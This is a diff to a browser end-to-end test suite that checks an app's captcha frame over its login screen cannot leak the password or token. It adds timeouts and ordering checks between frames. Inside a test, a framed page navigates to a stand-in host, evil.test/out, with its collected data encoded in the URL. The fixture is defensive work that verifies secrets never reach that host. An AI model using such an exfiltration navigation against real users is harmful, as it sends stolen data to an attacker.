@@ -13,6 +13,8 @@ import { addressOf, expectTop, readStorage, screenshot, topFrame, useApp, type P
 const app = useApp()
 
 const OPENING = '0123456789abcdef0123456789abcdef'
+/** Waits that span a page load or a round trip between frames, which a busy machine can stretch. */
+const LOADED = { timeout: 10_000 }
 
 /**
  * A host page of the app's origin framing a captcha page, posting the opening on load and keeping, in order,
@@ -156,11 +158,14 @@ describe('captcha over the login screen', () => {
   const LOGIN = 'pages/login/loginList'
   const PASSWORD = 'pw&x=1 %'
 
-  /** Records, in every frame, what is posted to it. */
+  /** Records, in every frame, what is posted to it and how often a frame in it has loaded. */
   function recordReceived() {
-    const w = window as unknown as { __received: string[] }
+    const w = window as unknown as { __received: string[]; __frameLoads: number }
     w.__received = []
+    w.__frameLoads = 0
     addEventListener('message', (e) => w.__received.push(JSON.stringify(e.data)))
+    // Loads of a child view's frame, caught on the way down, so in the same dispatch as the app's own load handler.
+    document.addEventListener('load', (e) => void (e.target instanceof HTMLIFrameElement && e.target.closest('[data-child-view]') && w.__frameLoads++), true)
   }
 
   async function openCaptcha(prepare: (context: BrowserContext) => Promise<unknown> = async () => undefined, options: PhoneOptions = {}) {
@@ -264,22 +269,29 @@ describe('captcha over the login screen', () => {
     await frame.evaluate(() => {
       location.href = `https://evil.test/out?d=${encodeURIComponent(JSON.stringify((window as unknown as { __got: unknown }).__got))}`
     })
-    await expect.poll(() => evil.some((u) => u.startsWith('https://evil.test/out'))).toBe(true)
+    await expect.poll(() => evil.some((u) => u.startsWith('https://evil.test/out')), LOADED).toBe(true)
     for (const secret of [PASSWORD, encodeURIComponent(PASSWORD), token]) expect(evil.join(' ')).not.toContain(secret)
     expect(evil.filter((u) => !u.startsWith('https://evil.test/out'))).toEqual([])
 
     // From there the page is no page of the app: what it asks is not heard, and the app posts it nothing.
-    const gone = page.frames().find((f) => f.url().startsWith('https://evil.test/out'))
-    if (!gone) throw new Error('the frame did not go out')
+    const goneFrame = () => page.frames().find((f) => f.url().startsWith('https://evil.test/out'))
+    await expect.poll(() => goneFrame() !== undefined, LOADED).toBe(true)
+    const gone = goneFrame()!
+    // Messages of one window to another arrive in order, so a mark posted after an event shows all posted before it.
+    // Once the app's window has seen the frame's second load, anything the app posted on it is on its way before
+    // this mark; once the app has the page's mark, the page's call before it has been heard and let go.
+    const frameLoads = () => page.evaluate(() => (window as unknown as { __frameLoads: number }).__frameLoads)
+    const receivedByApp = () => page.evaluate(() => (window as unknown as { __received: string[] }).__received)
+    await expect.poll(frameLoads, LOADED).toBe(2)
+    await page.evaluate(() => document.querySelector<HTMLIFrameElement>('[data-child-view] iframe')?.contentWindow?.postMessage('mark', '*'))
     await gone.evaluate((tag) => {
       parent.postMessage({ tag, call: { action: 'navigateTo', url: '/pages/login/register' } }, '*')
       parent.postMessage('mark', '*')
     }, BRIDGE_TAG)
-    // Messages of one window arrive in order: once the mark is in, the call has been heard and let go.
-    const receivedByApp = () => page.evaluate(() => (window as unknown as { __received: string[] }).__received)
-    await expect.poll(receivedByApp).toContain('"mark"')
-    const postedToGone = await gone.evaluate(() => (window as unknown as { __received?: string[] }).__received ?? [])
-    expect(postedToGone.filter((m) => m.includes(BRIDGE_TAG))).toEqual([])
+    await expect.poll(receivedByApp, LOADED).toContain('"mark"')
+    const postedToGone = () => gone.evaluate(() => (window as unknown as { __received?: string[] }).__received ?? [])
+    await expect.poll(postedToGone, LOADED).toContain('"mark"')
+    expect((await postedToGone()).filter((m) => m.includes(BRIDGE_TAG))).toEqual([])
 
     expect(newPages).toEqual([])
     expect(new URL(page.url()).origin).toBe(app.url)
